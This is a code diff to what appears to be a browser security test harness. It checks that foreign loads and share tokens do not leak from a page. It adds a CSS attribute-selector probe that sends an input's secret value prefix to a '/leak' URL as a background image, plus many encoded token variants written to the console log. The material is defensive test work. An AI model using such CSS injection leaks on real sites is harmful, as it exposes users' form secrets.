@@ -309,6 +309,13 @@
         `<form action="${foreign('form')}" method="post"><input name="secret" value="s"></form>` +
         `<meta http-equiv="refresh" content="0;url=${foreign('meta')}">`;
       document.body.append(loads);
+      // A field's value read out by an attribute selector, as an image's
+      // address at the backend, which serves no images.
+      const field = document.createElement('div');
+      field.innerHTML =
+        '<input id="injected-field" value="s3cret">' +
+        `<style>#injected-field[value^="s3"] { background-image: url("${args.backend}/leak?s3") }</style>`;
+      document.body.append(field);
       loads.querySelector('form').submit();
       await new Promise((r) => setTimeout(r, 2000));
       // Console lines of share links in every form: no token reaches the log.
@@ -320,7 +327,15 @@
         JSON.stringify({ to: '/join/x' }).replace('x', 'SHARETOKEN3').replaceAll('/', '\\/'),
         '/claim?token=SHARETOKEN4',
         '/claim?a=1&link_token=SHARETOKEN5',
-        '/join//SHARETOKEN6'
+        '/join//SHARETOKEN6',
+        '/claim#token=SHARETOKEN7',
+        JSON.stringify({ link_token: 'SHARETOKEN8' }),
+        JSON.stringify({ token: 'SHARETOKEN9' }),
+        encodeURIComponent(encodeURIComponent('/join/SHARETOKEN10')),
+        '"\\u002fjoin\\u002fSHARETOKEN11"',
+        '<a href="/claim?a=1&amp;token=SHARETOKEN12">',
+        '/claim;token=SHARETOKEN13',
+        '/claim?link%5Ftoken=SHARETOKEN14'
       ])
         console.log(`[driver] token ${line}`);
       report('outside', {
